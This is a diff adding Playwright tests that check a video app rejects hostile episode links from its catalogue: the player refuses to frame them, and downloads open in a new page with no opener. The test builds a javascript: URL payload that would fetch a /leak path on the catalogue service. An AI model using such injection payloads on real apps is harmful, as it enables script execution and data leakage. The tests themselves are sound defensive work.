@@ -2,6 +2,7 @@ import type { Frame, Page } from 'playwright-core';
 import { documentId } from '../src/lists/documentId';
 import { readDocumentAsOwner } from '../testing/ownerDocuments';
 import {
+  catalogueRequests,
   closeApp,
   closeScreen,
   closeTestAd,
@@ -9,6 +10,8 @@ import {
   eventually,
   openAppAfresh,
   openSearchResult,
+  overrideCatalogue,
+  resetCatalogue,
   storedUid,
   swipe,
 } from './app';
@@ -172,5 +175,96 @@ describe('a title with "/"', () => {
     expect(
       await readDocumentAsOwner(['watchedLists', uid, 'watchedLists', ids.watchedLists]),
     ).toEqual({ link: '/lumen-void-episode-1' });
+  });
+});
+
+describe('episode links from a hostile catalogue', () => {
+  const catalogue = process.env.CATALOGUE_URL ?? '';
+  // Were it run, it would report to the catalogue service and mark the page that ran it.
+  const payload = (where: string) =>
+    `javascript:fetch('${catalogue}/leak/${where}');window.top.__quorvaneRan='${where}';void 0`;
+  const answerIframe = (links: { iframeLink: string; downloadLink: string }) =>
+    overrideCatalogue({
+      method: 'POST',
+      path: '/iframe',
+      contentType: 'application/json; charset=utf-8',
+      bodyBase64: Buffer.from(JSON.stringify(links)).toString('base64'),
+    });
+
+  /** The episode list of "Lumen/Void", on a page marked so that a navigation would show. */
+  async function openEpisodes() {
+    await enterAsNewUser(page, 'Mika');
+    await openSearchResult(page, 'Lumen/Void', 'Lumen');
+    await page.getByText('Episodes', { exact: true }).click();
+    await cardOf('Episode 1').waitFor();
+    await page.evaluate(() => Object.assign(window, { __quorvaneMark: 'kept' }));
+  }
+
+  async function expectNoTrace(appOrigin: string) {
+    const { mark, ran } = await page.evaluate(() => {
+      const marks = window as { __quorvaneMark?: string; __quorvaneRan?: string };
+      return { mark: marks.__quorvaneMark, ran: marks.__quorvaneRan };
+    });
+    expect({ mark, ran }).toEqual({ mark: 'kept', ran: undefined });
+    expect(new URL(page.url()).origin).toBe(appOrigin);
+    expect(session.context.pages()).toEqual([page]);
+    const leaks = (await catalogueRequests()).filter((r) => r.path.startsWith('/leak'));
+    expect(leaks).toEqual([]);
+  }
+
+  afterEach(() => resetCatalogue());
+
+  it('are neither opened nor framed: the player says so, and nothing runs', async () => {
+    await openEpisodes();
+    const appOrigin = new URL(page.url()).origin;
+    await answerIframe({ iframeLink: payload('player'), downloadLink: payload('download') });
+
+    await cardOf('Episode 1').getByLabel('Download options').click();
+    await page.getByRole('button', { name: 'Download', exact: true }).click();
+    await eventually('the download address is refused', () =>
+      session.console.some((line) =>
+        line.includes('Refused to open an address of scheme javascript'),
+      ),
+    );
+    await expectNoTrace(appOrigin);
+    await page.getByLabel('Close sheet').click();
+    await page.getByLabel('Close sheet').waitFor({ state: 'detached' });
+
+    await cardOf('Episode 1').click();
+    await closeTestAd(page, 'AdMob interstitial');
+    await page.getByText('This episode cannot be played').waitFor();
+    expect(await page.locator('iframe').count()).toBe(0);
+    const close = page.getByLabel('Close', { exact: true }).last();
+    await eventually('the player screen has slid in', async () => {
+      const box = await close.boundingBox();
+      return box !== null && box.x >= 0 && box.x < 100;
+    });
+    await saveScreenshot(page, 'playback-unplayable');
+    await expectNoTrace(appOrigin);
+
+    await close.click();
+    await closeTestAd(page, 'AdMob rewarded video');
+    await page.getByText('This episode cannot be played').waitFor({ state: 'detached' });
+    await cardOf('Episode 1').waitFor();
+  });
+
+  it('opens a web download in a new page that has no hold on the app', async () => {
+    await openEpisodes();
+    const appOrigin = new URL(page.url()).origin;
+    const download = `https://127.0.0.1:${new URL(catalogue).port}/download/lumen-void/1`;
+    // The catalogue service speaks plain HTTP: the https page is answered here.
+    await session.context.route(download, (route) =>
+      route.fulfill({ contentType: 'text/html', body: '<title>Lumen/Void 1</title>' }),
+    );
+    await answerIframe({ iframeLink: payload('player'), downloadLink: download });
+
+    await cardOf('Episode 1').getByLabel('Download options').click();
+    const opened = session.context.waitForEvent('page');
+    await page.getByRole('button', { name: 'Download', exact: true }).click();
+    const tab = await opened;
+    await tab.waitForURL(download);
+    expect(await tab.evaluate(() => window.opener as unknown)).toBeNull();
+    await tab.close();
+    await expectNoTrace(appOrigin);
   });
 });
